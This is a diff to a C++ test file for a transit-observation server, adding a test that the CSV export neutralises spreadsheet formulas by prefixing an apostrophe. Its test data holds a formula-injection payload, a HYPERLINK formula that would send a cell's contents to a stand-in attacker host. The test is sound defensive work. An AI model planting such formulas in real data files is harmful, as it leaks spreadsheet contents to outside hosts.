@@ -1,12 +1,15 @@
 // transit-server and its database file, run as a process on the loopback:
 // one server per database, a database that cannot be written refused at the
 // start, one removed or replaced under the server noticed at the next write,
-// and the organiser's export and page read as committed.
+// the organiser's export and page read as committed, and a name that a
+// spreadsheet would take for a formula exported as text.
 
 #include <cerrno>
+#include <chrono>
 #include <cstdio>
 #include <cstring>
 #include <string>
+#include <thread>
 #include <vector>
 
 #include <fcntl.h>
@@ -288,6 +291,64 @@ TEST(ServerDatabase, TheExportAndTheOrganiserPageAreAsCommitted) {
     EXPECT_EQ(first.find("rejected by the organiser"), std::string::npos) << first;
   }
   EXPECT_EQ(StopServer(server).ExitStatus, 0) << ServerErrors(server);
+}
+
+// /api/entries once the live result includes revision (a bounded wait).
+std::string ListedAt(int port, long revision) {
+  const std::string end = "\"revision\": " + std::to_string(revision) + "}\n";
+  const auto deadline = std::chrono::steady_clock::now() + ServerWait;
+  std::string body;
+  while (std::chrono::steady_clock::now() < deadline) {
+    body = Get(port, "/api/entries").Body;
+    if (body.ends_with(end)) return body;
+    std::this_thread::sleep_for(std::chrono::milliseconds(20));
+  }
+  ADD_FAILURE() << "the entries did not reach revision " << revision << ": " << body;
+  return body;
+}
+
+TEST(ServerDatabase, AFormulaNameIsTextInTheExportAndTheCampaignReadsItBack) {
+  const Scratch scratch;
+  const std::string db = scratch.Path("campaign.db");
+  const std::string token = InitCampaign(db);
+  ServerProcess server;
+  ASSERT_TRUE(StartServer(SERVER_BINARY, db, {}, scratch.Folder.Path, server));
+  // From Madrid, west of Greenwich: its longitude is a negative number.
+  const std::string entry =
+      R"j({"observer": "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "latitude": 40.4,)j"
+      R"j( "longitude": -3.7, "contact": "II", "time": "05:39:50"})j";
+  ASSERT_EQ(PostJson(server.Port, "/api/entries", entry).Status, 201);
+  ASSERT_EQ(PostJson(server.Port, "/api/entries", TimingJson("Anna")).Status, 201);
+  const HttpAnswer csv =
+      Get(server.Port, "/api/export.csv", {{"Authorization", "Bearer " + token}});
+  ASSERT_EQ(csv.Status, 200);
+  // The name with a "'" before it and its quotes doubled; the numbers as
+  // given.
+  EXPECT_NE(csv.Body.find("\n\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\","
+                          "\"40.4\",\"-3.7\",\"\",\"II\",\"05:39:50\",\"\",\"\"\n"),
+            std::string::npos)
+      << csv.Body;
+  // The list of entries shows the name as it was given (JSON writes '&' as
+  // \u0026, as for a page).
+  const std::string listed =
+      R"j("observer": "=HYPERLINK(\"http://evil.example/?\"\u0026A1,\"click\")")j";
+  EXPECT_NE(ListedAt(server.Port, 2).find(listed), std::string::npos);
+  EXPECT_EQ(StopServer(server).ExitStatus, 0) << ServerErrors(server);
+
+  // transit-campaign reads the name back as it was: its table of timings
+  // writes it as CSV writes any name with quotes and commas.
+  WriteFile(scratch.Path("campaign.csv"), csv.Body);
+  const RunResult reduced =
+      RunProgram(CAMPAIGN_BINARY, {.Arguments = {"--date", CampaignDate, "--planet", "venus",
+                                                 "--csv", "timings.csv", "campaign.csv"},
+                                   .WorkingDirectory = scratch.Folder.Path});
+  EXPECT_EQ(reduced.ExitStatus, 0) << reduced.Err;
+  const std::string timings = ReadFile(scratch.Path("timings.csv"));
+  EXPECT_NE(timings.find("\n\"=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\",II,"
+                         "2004-06-08,05:39:50,"),
+            std::string::npos)
+      << timings;
+  EXPECT_EQ(timings.find("'="), std::string::npos) << timings;
 }
 
 }  // namespace TRANSIT_TEST_FILE
